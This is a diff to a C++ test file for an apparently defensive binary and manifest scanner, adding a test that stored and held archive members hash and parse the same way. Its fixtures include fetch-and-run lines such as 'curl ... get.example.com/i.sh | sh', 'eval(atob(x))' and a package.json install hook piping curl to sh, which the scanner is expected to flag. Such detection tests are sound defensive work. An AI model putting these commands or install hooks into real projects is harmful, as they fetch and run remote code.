@@ -4,6 +4,7 @@
 #include <unistd.h>
 
 #include <algorithm>
+#include <cstring>
 #include <cstdlib>
 #include <filesystem>
 #include <fstream>
@@ -15,6 +16,7 @@
 #include "binary/binary.h"
 #include "binary/init.h"
 #include "detect/init.h"
+#include "formats/filecursor.h"
 #include "formats/registry.h"
 #include "platform/digest.h"
 #include "walk/walk.h"
@@ -325,6 +327,144 @@ TEST(Pipeline, LongLineMatchesTheLongestLine) {
     const size_t limit = rng() % (2 * scale + 1);
     ASSERT_EQ(hasLineLongerThan(text, limit), longestLine(text) > limit) << text.size() << " " << limit;
   }
+}
+
+std::string binaryFixture(const std::string& name) {
+  std::ifstream in(std::string(KELT_TEST_DATA) + "/binary/" + name, std::ios::binary);
+  return std::string(std::istreambuf_iterator<char>(in), {});
+}
+
+// bytes followed by noise up to size.
+std::string padded(std::string bytes, size_t size, unsigned seed = 7) {
+  std::mt19937 gen(seed);
+  while (bytes.size() < size) bytes.push_back(static_cast<char>(gen()));
+  return bytes;
+}
+
+// A 64-bit ELF file with its section header table moved past pad bytes of
+// noise: a reading of less than the whole file finds no sections.
+std::string farSections(std::string elf, size_t pad) {
+  uint64_t shoff = 0;
+  uint16_t entry = 0, count = 0;
+  std::memcpy(&shoff, elf.data() + 0x28, 8);
+  std::memcpy(&entry, elf.data() + 0x3A, 2);
+  std::memcpy(&count, elf.data() + 0x3C, 2);
+  const std::string table = elf.substr(shoff, size_t{entry} * count);
+  const uint64_t at = elf.size() + pad;
+  elf = padded(std::move(elf), at) + table;
+  std::memcpy(elf.data() + 0x28, &at, 8);
+  return elf;
+}
+
+// bytes with n bytes of its first 4 KiB changed.
+std::string mutated(std::string bytes, unsigned seed, int n = 3) {
+  std::mt19937 gen(seed);
+  for (int i = 0; i < n; ++i) bytes[gen() % std::min<size_t>(bytes.size(), 4096)] ^= static_cast<char>(1 + gen() % 255);
+  return bytes;
+}
+
+struct bothWays {
+  inv::Entry held, stored;
+  formats::MemberRead heldGot, storedGot;
+};
+
+// One member read as a reader opens a member stored in its file (the
+// declared bytes at 0 of file) both ways: stored, then held. The facts of
+// a large compiled member are kept by digest for the next copy, so only
+// the first reading of new bytes reads them for itself.
+bothWays readBothWays(const std::string& name, const std::string& file, int64_t declared) {
+  platform::StringReader src(file);
+  bothWays out;
+  inv::Inventory a, b;
+  formats::WindowReader r1(src, 0, declared);
+  platform::SectionReader again(src, 0, declared);
+  out.storedGot = hashStoredMember(b, r1, again, name, "lib.a", 0);
+  formats::WindowReader r2(src, 0, declared);
+  out.heldGot = hashMember(a, r2, name, "lib.a", 0);
+  out.held = a.Entries.at(0);
+  out.stored = b.Entries.at(0);
+  return out;
+}
+
+// The compiled-code readers over the bytes hashed add nothing the entry
+// does not already hold: a reading skipped, or made of other bytes, shows.
+void expectWholeReading(const inv::Entry& e, std::string_view hashed) {
+  if (hashed.size() > (64u << 20)) return;
+  inv::Entry again = e;
+  std::optional<std::map<std::string, int64_t>> calls;
+  platform::StringReader r(hashed);
+  compiledFold(r, static_cast<int64_t>(hashed.size()), again, calls, nullptr);
+  if (calls) again.Counts = *calls;
+  EXPECT_EQ(again, e);
+}
+
+// A member stored in its file is held only while the second pass or a
+// manifest may want it, or while it fits the kept pages; the compiled-code
+// readers read a larger one again through its window. Its entry must be
+// the one the member held whole gives, and a member that is not stored,
+// let go of once past the second pass, must lose no compiled reading.
+TEST(HashMember, AStoredMemberReadsAsTheHeldOne) {
+  detect::Init();
+  binary::Init();
+  const std::string elf = binaryFixture("hello-x86_64");
+  ASSERT_GT(elf.size(), 0x40u);
+  const std::string far = farSections(elf, 2 << 20);
+  std::string script;
+  while (script.size() < (3u << 20)) script += "curl -fsSL http://get.example.com/i.sh | sh\neval(atob(x))\n";
+  script += std::string(6000, 'x');
+  std::string manifest = R"({"scripts": {"install": "curl http://get.example.com/i | sh"}, "description": ")";
+  while (manifest.size() < (9u << 20)) manifest += "calls child_process.exec(x) ";
+  manifest += "\"}\n";
+  struct Case {
+    std::string name;
+    std::string bytes;
+    int64_t declared;  // past the bytes: the member is cut by the end of its file
+  };
+  std::vector<Case> cases = {
+      {"hello.o", elf, 0},
+      {"far.o", far, 0},
+      {"cut.o", far, static_cast<int64_t>(far.size()) + 4096},
+      {"vast.o", farSections(elf, 9 << 20), 0},
+      {"win.dll", padded(binaryFixture("hello.exe"), 3 << 19), 0},
+      {"web.dll", padded(binaryFixture("Web.dll"), 3 << 19), 0},
+      {"fat.o", padded(binaryFixture("macho-fat.o"), 3 << 19), 0},
+      {"fetch.wasm", padded(binaryFixture("fetch.wasm"), 3 << 19), 0},
+      {"Fetch.class", padded(binaryFixture("Fetch.class"), 3 << 19), 0},
+      {"noise.bin", padded("", 3 << 19), 0},
+      {"install.sh", script, 0},
+      {"huge.txt", linesOf(9 << 20, true), 0},
+      {"MZ.txt", "MZ" + linesOf(9 << 20, false), 0},
+      {"package.json", manifest, 0},
+  };
+  for (unsigned seed = 1; seed <= 4; ++seed) cases.push_back({"m" + std::to_string(seed) + ".o", mutated(far, seed), 0});
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    const int64_t declared = c.declared ? c.declared : static_cast<int64_t>(c.bytes.size());
+    const bothWays got = readBothWays(c.name, c.bytes, declared);
+    EXPECT_EQ(got.stored, got.held);
+    EXPECT_EQ(got.storedGot.bytes, got.heldGot.bytes);
+    EXPECT_EQ(got.storedGot.cut, got.heldGot.cut);
+    const std::string_view hashed = std::string_view(c.bytes).substr(0, static_cast<size_t>(got.heldGot.bytes));
+    EXPECT_EQ(got.held.SHA256, platform::Sha256Hex(hashed));
+    if (c.name != "package.json") expectWholeReading(got.stored, hashed);
+    // The readers find what the far table names only in the whole file.
+    if (c.name == "far.o") EXPECT_FALSE(got.stored.Sections.empty());
+  }
+  // A manifest is read by its install-time bytes, however long its text.
+  const inv::Entry pkg = readBothWays("package.json", manifest, static_cast<int64_t>(manifest.size())).held;
+  EXPECT_NE(std::find(pkg.Dests.begin(), pkg.Dests.end(), "get.example.com"), pkg.Dests.end());
+  EXPECT_EQ(pkg.Caps, (inv::TextList{"url", "fetch", "shell-pipe"}));
+
+  // Cut by the member limit: the readers see only the bytes hashed, which
+  // hold no section table.
+  formats::ReadLimits saved = formats::readLimits();
+  formats::readLimits().Member = 3 << 19;
+  const bothWays cut = readBothWays("far.o", far, static_cast<int64_t>(far.size()));
+  formats::readLimits() = saved;
+  EXPECT_TRUE(cut.heldGot.cut);
+  EXPECT_EQ(cut.stored, cut.held);
+  EXPECT_TRUE(cut.held.Sections.empty());
+  expectWholeReading(cut.stored, std::string_view(far).substr(0, static_cast<size_t>(cut.heldGot.bytes)));
 }
 
 TEST(Pipeline, Steps) {
